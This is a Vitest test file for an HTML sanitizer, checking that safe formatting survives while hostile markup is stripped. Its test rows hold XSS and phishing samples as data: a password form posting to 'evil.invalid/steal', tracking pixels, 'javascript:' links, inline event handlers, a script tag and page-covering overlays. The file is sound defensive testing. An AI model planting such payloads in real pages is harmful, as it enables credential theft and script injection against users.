// @vitest-environment jsdom
// jsdom: DOMPurify cleans nothing under happy-dom
import { describe, expect, it } from 'vitest'
import { config } from '../config'
import { sanitizeHtml } from './richText'

/**
 * Same derivation as in `pictureOrigins`, so the second picture below counts as our own whatever
 * the setting holds. The setting must be absolute here: `new URL` throws on a relative address and
 * none of these tests would run.
 */
const backend = new URL(config.baseurl).origin

/** What a cleaned fragment holds once the browser reads it back. */
function parse(html: string) {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml', () => {
  it('keeps the text tags and pictures of our own origins, in order', () => {
    // Written exactly as a browser serialises it (bare `<br>`, double quotes, `src` before `alt`),
    // because the comparison is by string. The relative picture passes since it resolves against
    // the page's own address.
    const html =
      '<p>1. 优化<b>缴费</b><strong>流程</strong></p><p><i>修复</i><em>问题</em><br><span>说明</span></p>' +
      `<ul><li>一</li></ul><ol><li>二</li></ol><img src="/static/images/a.jpg" alt="图"><img src="${backend}/files/b.jpg">`
    expect(sanitizeHtml(html)).toBe(html)
  })

  // Each row gives a name, the input and a selector for what must be gone. The selector may name
  // only an attribute: the styled span may stay, its `style` may not.
  it.each([
    ['a style sheet hiding "以后再说"', '<style>button{display:none}</style><p>更新</p>', 'style'],
    ['a full-screen fixed block', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">点此更新</div>', '[style]'],
    ['a span with style', '<span style="position:fixed;top:0">请输入密码</span>', '[style]'],
    [
      'a form asking for the password',
      '<form action="https://evil.invalid/steal"><input type="password" name="pwd"><button>确认</button></form>',
      'form, input, button',
    ],
    ['a remote picture', '<img src="https://evil.invalid/track.gif">', 'img'],
    ['a picture by a protocol-relative address', '<img src="//evil.invalid/t.gif">', 'img'],
    ['a picture as a data address', '<img src="data:image/png;base64,AAAA">', 'img'],
    ['an outside link', '<a href="https://evil.invalid/">打开</a>', 'a'],
    ['a script link', '<a href="javascript:alert(1)">看</a>', 'a'],
    ['a frame', '<iframe src="https://evil.invalid/"></iframe>', 'iframe'],
    ['a handler on an allowed tag', '<p onclick="alert(1)">x</p><img src="/a.jpg" onerror="alert(2)">', '[onclick], [onerror]'],
    ["a class or id reaching the app's own styles", '<p class="van-overlay" id="app">x</p>', '[class], [id]'],
    ['a script', '<script>alert(1)</script>', 'script'],
    ['an svg with a handler', '<svg onload="alert(1)"><circle r="9"/></svg>', 'svg, [onload]'],
  ])('%s does not survive', (_name, html, selector) => {
    const box = parse(html)
    expect(box.querySelectorAll(selector)).toHaveLength(0)
    // Catches what the selector can't see, such as the text `display:none` left behind after its
    // style element was removed.
    expect(box.innerHTML).not.toMatch(/evil\.invalid|javascript:|position:|display:none/)
  })

  it('keeps the words of dropped blocks and links, not the contents of forms and style sheets', () => {
    const box = parse(
      '<div style="color:red">正文</div><a href="https://evil.invalid/">链接</a><form><button>以后再说</button></form><style>p{}</style>',
    )
    // `div` and `a` are merely not on the tag list, so their text stays; `form` and `style` are
    // also in `DROP_WITH_CONTENT`, so the button's words go too.
    expect(box.textContent).toBe('正文链接')
  })

  // Anything but a string yields an empty string before the purifier is reached, so 42 does not
  // become "42".
  it.each([undefined, null, 42, ''])('%s gives nothing to show', (v) => expect(sanitizeHtml(v as never)).toBe(''))
})
